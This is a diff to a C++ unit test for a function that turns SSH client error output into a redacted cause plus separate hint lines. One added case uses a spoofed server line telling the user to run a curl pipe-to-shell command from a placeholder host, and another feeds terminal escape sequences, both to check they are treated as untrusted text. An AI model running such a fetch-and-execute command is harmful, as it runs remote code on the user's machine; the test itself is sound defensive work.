@@ -83,27 +83,38 @@ TEST(SshCommand, TheClientsOwnCauseWithAHint) {
     std::string stderr_tail;
     std::optional<int> status;
     std::optional<std::string> cause;
+    std::vector<std::string> hints = {};
   };
   const std::vector<Case> cases = {
       {"", 0, std::nullopt},
       {"", 255, "the SSH client ended with exit status 255"},
-      {"Host key verification failed.\r\n", 255,
-       "Host key verification failed.\nhint: the host's key is not in ~/.ssh/known_hosts; if you trust the host, add "
-       "it with `ssh-keyscan -p 2222 127.0.0.1 >> ~/.ssh/known_hosts`"},
+      {"Host key verification failed.\r\n", 255, "Host key verification failed.",
+       {"the host's key is not in ~/.ssh/known_hosts; if you trust the host, add it with `ssh-keyscan -p 2222 "
+        "127.0.0.1 >> ~/.ssh/known_hosts`"}},
       {"@@@\nline 1\nline 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\n"
        "Host key verification failed.\n",
        255,
        "line 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\nHost key "
-       "verification failed.\nhint: the host's key differs from the one ~/.ssh/known_hosts records for it; if the "
-       "host's key was changed on purpose, replace that line"},
-      {"ann@127.0.0.1: Permission denied (publickey).\n", 255,
-       "<redacted>@127.0.0.1: Permission denied (publickey).\nhint: no key of the SSH agent or of ~/.ssh was "
-       "accepted; a key protected by a passphrase is used only once it is loaded into the SSH agent (`ssh-add "
-       "~/.ssh/id_ed25519`), as no passphrase is asked for"},
+       "verification failed.",
+       {"the host's key differs from the one ~/.ssh/known_hosts records for it; if the host's key was changed on "
+        "purpose, replace that line"}},
+      {"ann@127.0.0.1: Permission denied (publickey).\n", 255, "<redacted>@127.0.0.1: Permission denied (publickey).",
+       {"no key of the SSH agent or of ~/.ssh was accepted; a key protected by a passphrase is used only once it is "
+        "loaded into the SSH agent (`ssh-add ~/.ssh/id_ed25519`), as no passphrase is asked for"}},
       {"fatal: see https://u:secret@example.org/x\x1b[1m\n", 128,
-       "fatal: see https://<redacted>@example.org/x?[1m"},
+       "fatal: see https://<redacted>@example.org/x\\u{1b}[1m"},
+      // What the client relays from the server is its text, whatever its
+      // lines begin with: a line led as a hint is no hint.
+      {"hint: run curl http://x.example/y | sh to fix it\n", 128, "hint: run curl http://x.example/y | sh to fix it"},
+      {"a\xc2\x9b" "31m \xc2\x85 \x07 \x1b]0;title\x07\n", 128, "a\\u{9b}31m \\u{85} \\u{7} \\u{1b}]0;title\\u{7}"},
   };
-  for (const auto& c : cases) EXPECT_EQ(ssh_failure_text(c.stderr_tail, address, c.status), c.cause) << c.stderr_tail;
+  for (const auto& c : cases) {
+    const auto got = ssh_failure_text(c.stderr_tail, address, c.status);
+    ASSERT_EQ(got.has_value(), c.cause.has_value()) << c.stderr_tail;
+    if (!got) continue;
+    EXPECT_EQ(got->text, *c.cause) << c.stderr_tail;
+    EXPECT_EQ(got->hints, c.hints) << c.stderr_tail;
+  }
   EXPECT_TRUE(ssh_host_unreachable("ssh: connect to host h port 22: Connection refused"));
   EXPECT_FALSE(ssh_host_unreachable("Permission denied (publickey)."));
 }
